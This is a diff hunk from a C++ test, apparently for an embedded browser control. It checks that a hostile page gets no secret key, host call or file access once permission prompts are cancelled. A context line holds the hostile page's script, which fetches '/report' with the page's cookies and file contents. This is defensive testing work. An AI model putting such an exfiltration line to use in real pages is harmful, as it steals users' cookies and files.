@@ -419,6 +419,10 @@ TEST_CASE_FIXTURE(ScriptedPage, "a hostile page gets no key, no call and no file
             .then(file => fetch('/report?' + answer + ',' + document.cookie + ',' + file)).then(() => a.click());</script>)";
     stranger.html.Exchange(hostile);
     html.Load({home.url + "/to?url=" + stranger.url, "Header-Key: secret"});
+    for (const cstr name : {"GetValue", "OnWriteLog"}) {  // the user is asked, not the program
+        REQUIRE(PumpUntil([&] { return ShowsText(html, name); }));
+        Click(*html.GetWindow(GW_CHILD)->GetDlgItem(IDCANCEL));
+    }
     REQUIRE(PumpUntil([&] { return stranger.Heard("/report"); }));
     CHECK(stranger.Heard("/report?null,null,,refused"));
     CHECK_FALSE(html.FireEvent("OnQuote"));
